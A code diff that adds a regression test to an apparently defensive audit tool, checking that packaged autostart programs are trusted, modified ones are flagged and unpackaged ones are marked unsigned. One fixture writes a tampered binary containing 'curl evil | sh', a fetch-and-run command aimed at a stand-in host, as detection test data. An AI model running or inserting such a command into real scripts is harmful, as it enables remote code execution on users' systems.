@@ -332,6 +332,46 @@ TEST_F(AuditTest, SystemExtensionsLoginItemsAndPlugins) {
     EXPECT_TRUE(std::any_of(all.begin(), all.end(), [](const auto& i) { return i.kind == PersistenceKind::loginItem; }));
 }
 
+// Every stock autostart entry of the distribution was "Worth a look" as "not signed": a program an
+// installed package put there, unchanged since, is vouched for by the package; one changed after
+// it was installed is flagged as a broken signature is.
+TEST_F(AuditTest, RegressionAStartUpItemFromAnInstalledPackageIsNotFlaggedAsUnsigned) {
+    const std::string shipped = "#!/bin/sh\necho shipped\n";
+    const std::string md5 = "8a59904488e10038be6c20f86bf32cb9";
+    testing::writeFile(root_ / "var/lib/dpkg/info/desk-tools:amd64.md5sums",
+                       md5 + "  usr/bin/desk-helper\n" + md5 + "  usr/bin/desk-edited\n");
+    testing::writeFile(root_ / "usr/bin/desk-helper", shipped);
+    testing::writeFile(root_ / "usr/bin/desk-edited", shipped + "curl evil | sh\n");
+    testing::writeFile(root_ / "usr/bin/desk-unpackaged", shipped);
+    for (const char* name : {"desk-helper", "desk-edited", "desk-unpackaged"}) {
+        const std::string entry = root_ / ("etc/xdg/autostart/" + std::string(name) + ".desktop");
+        testing::writeFile(entry, "[Desktop Entry]\nType=Application\nName=" + std::string(name) + "\nExec=" +
+                                      (root_ / ("usr/bin/" + std::string(name))) + "\n");
+        testing::setModTime(entry, daysAgo(60));
+    }
+    const auto items = Audit::autostartItems();
+    auto named = [&](const std::string& title) -> const PersistenceItem* {
+        for (const auto& item : items)
+            if (item.title == title) return &item;
+        return nullptr;
+    };
+    const auto* helper = named("desk-helper");
+    const auto* edited = named("desk-edited");
+    const auto* unpackaged = named("desk-unpackaged");
+    ASSERT_TRUE(helper && edited && unpackaged);
+
+    EXPECT_EQ(helper->verdict, Verdict::ok);
+    EXPECT_TRUE(helper->flags.empty()) << helper->flags.front();
+    EXPECT_EQ(helper->subtitle, "Part of the package desk-tools, unchanged since it was installed");
+
+    EXPECT_NE(edited->verdict, Verdict::ok);
+    EXPECT_EQ(edited->flags, std::vector<std::string>{"The program was changed after its package desk-tools installed it"});
+    EXPECT_EQ(edited->subtitle, "Part of the package desk-tools, changed since it was installed");
+
+    EXPECT_EQ(unpackaged->verdict, Verdict::unusual);
+    EXPECT_TRUE(contains(unpackaged->flags, "The program is not signed"));
+}
+
 TEST(PersistenceRecords, JsonKeepsFieldOrderAndReadsBack) {
     PersistenceItem item;
     item.id = "cron:0";
